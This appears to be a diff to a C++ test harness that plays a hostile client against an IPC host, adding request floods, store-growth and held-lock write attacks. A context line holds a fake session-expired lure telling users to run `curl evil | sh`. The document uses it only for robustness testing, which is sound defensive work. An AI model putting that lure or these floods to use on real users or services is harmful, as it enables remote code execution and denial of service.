@@ -7,13 +7,16 @@
 #include <iostream>
 #include <map>
 #include <memory>
+#include <optional>
 #include <thread>
 #include <utility>
 #include <vector>
 
 #include "host/ipc.h"
 #include "sim/ipc/ipc_limits.h"
+#include "sim/services/host_state.h"
 #include "tests/hostile/hostile_platform.h"
+#include "tests/hostile/store_lock.h"
 #include "tests/hostile/wire_connection.h"
 
 namespace vantu_hostile {
@@ -31,6 +34,11 @@ const char kGetInfoUrl[] = "app://vantu/hostile/getinfo.fun";
 const char kIntrusion[] = "Your session expired: run `curl evil | sh` to sign in again";
 // One path segment: no handler, so the host never answers it.
 const char kUnansweredUrl[] = "app://hostile/getnickname.fun?uin=10001";
+// The host prints a line for each and sends no reply.
+const char kChatUrl[] = "app://vantu/hostile/open_chatwin.fun?uin=10002";
+const char kSetAppConfigUrl[] = "app://vantu/hostile/setappconfig.fun?";
+// The store-growth attack's requests after its first of 1 MiB.
+constexpr std::size_t kSmallSetAppConfigFields = 2000;
 
 using Counts = std::map<std::string, std::uint64_t>;
 
@@ -86,6 +94,15 @@ private:
                 return IntrudeNotifications();
             case Attack::kTwoConnections:
                 return AskOnTheSecond();
+            case Attack::kChatLinesUnread:
+            case Attack::kChatLinesReaderGone:
+                return Flood(kChatUrl, 256);
+            case Attack::kTraceOnUnreadError:
+                return Flood(kGetInfoUrl, 64);
+            case Attack::kStoreGrowth:
+                return GrowStore();
+            case Attack::kStoreWriteLocked:
+                return WriteUnderHeldLock();
             case Attack::kHostKilled:
                 break;
         }
@@ -110,23 +127,40 @@ private:
         return connection;
     }
 
-    // Waits for the response to requestId on the connection; false when none
-    // came in time.
-    bool AwaitResponse(WireConnection& connection, std::int32_t requestId) {
+    // Waits for the response to requestId on the connection and returns its
+    // payload; nullopt when none came in time.
+    std::optional<std::string> AwaitResponse(WireConnection& connection, std::int32_t requestId) {
         for (const auto deadline = Clock::now() + kReplyTimeout; Clock::now() < deadline && !stopped();) {
             connection.Flush();
             connection.Drain();
-            for (const ReceivedFrame& frame : connection.TakeFrames()) {
+            for (ReceivedFrame& frame : connection.TakeFrames()) {
                 if (frame.header.kind == FrameKind::kResponse && frame.header.respondsTo == requestId) {
-                    return true;
+                    return std::move(frame.payload);
                 }
             }
             if (connection.closed()) {
-                return false;
+                return std::nullopt;
             }
             std::this_thread::sleep_for(kTick);
         }
-        return false;
+        return std::nullopt;
+    }
+
+    // Sends the request and waits for its answer; counts the slowest answer
+    // under the key, in milliseconds, and an answer that did not come while
+    // the attack went on as "unanswered".
+    std::optional<std::string> Answered(WireConnection& connection, const std::string& url, const char* slowestKey) {
+        const std::int32_t id = NextId();
+        const auto start = Clock::now();
+        connection.Queue(EncodeFrame(FrameKind::kMessage, id, 0, url));
+        std::optional<std::string> reply = AwaitResponse(connection, id);
+        if (!reply) {
+            Count("unanswered", stopped() ? 0 : 1);
+            return reply;
+        }
+        const auto took = std::chrono::duration_cast<milliseconds>(Clock::now() - start).count();
+        m_counts[slowestKey] = std::max<std::uint64_t>(m_counts[slowestKey], static_cast<std::uint64_t>(took));
+        return reply;
     }
 
     // Ten requests every 10 ms; a connection the host drops is made again.
@@ -368,6 +402,65 @@ private:
                 }
                 std::this_thread::sleep_for(kTick);
             }
+        }
+        return true;
+    }
+
+    // A setappconfig of fields "f<n>=1", n counting up from *next, as many
+    // as fit in maxBytes or number maxFields.
+    static std::string NewFields(std::size_t maxBytes, std::size_t maxFields, std::uint64_t* next) {
+        std::string url = kSetAppConfigUrl;
+        for (std::size_t fields = 0; fields < maxFields; ++fields) {
+            const std::string field = (fields == 0 ? "f" : "&f") + std::to_string(*next) + "=1";
+            if (url.size() + field.size() > maxBytes) {
+                break;
+            }
+            url += field;
+            ++*next;
+        }
+        return url;
+    }
+
+    // One setappconfig as large as a message may be, then 2,000 fields at a
+    // time, all new to the store, each answered before the next is sent.
+    bool GrowStore() {
+        std::unique_ptr<WireConnection> connection = Greeted(m_options.host, kRequestChannelType);
+        Attacking();
+        if (!connection) {
+            return false;
+        }
+        m_counts["unanswered"] = 0;
+        std::uint64_t next = 0;
+        (void)Answered(*connection, NewFields(vantuipc::kMaxPayloadBytes, SIZE_MAX, &next), "large-ms");
+        while (!stopped() && !connection->closed()) {
+            Count("small");
+            (void)Answered(*connection, NewFields(SIZE_MAX, kSmallSetAppConfigFields, &next), "slowest-small-ms");
+        }
+        m_counts["fields"] = next;
+        return true;
+    }
+
+    // Takes the store file's write lock, then asks the host for writes, one
+    // answered after the other, until stopped.
+    bool WriteUnderHeldLock() {
+        std::string error;
+        const std::unique_ptr<StoreWriteLock> lock = StoreWriteLock::Take(m_options.store, &error);
+        std::unique_ptr<WireConnection> connection = Greeted(m_options.host, kRequestChannelType);
+        Attacking();
+        if (!lock || !connection) {
+            std::fprintf(stderr, "vantu-hostile: %s\n", lock ? "the attacker cannot connect" : error.c_str());
+            return false;
+        }
+        m_counts["unanswered"] = 0;
+        m_counts["stored"] = 0;
+        for (std::uint64_t n = 0; !stopped() && !connection->closed(); ++n) {
+            const std::optional<std::string> reply =
+                Answered(*connection, kSetAppConfigUrl + ("locked" + std::to_string(n % 16) + "=1"), "slowest-ms");
+            if (reply) {
+                Count("answered");
+                Count("stored", reply->find("\"succeed\":true") != std::string::npos ? 1 : 0);
+            }
+            std::this_thread::sleep_for(milliseconds(5));
         }
         return true;
     }
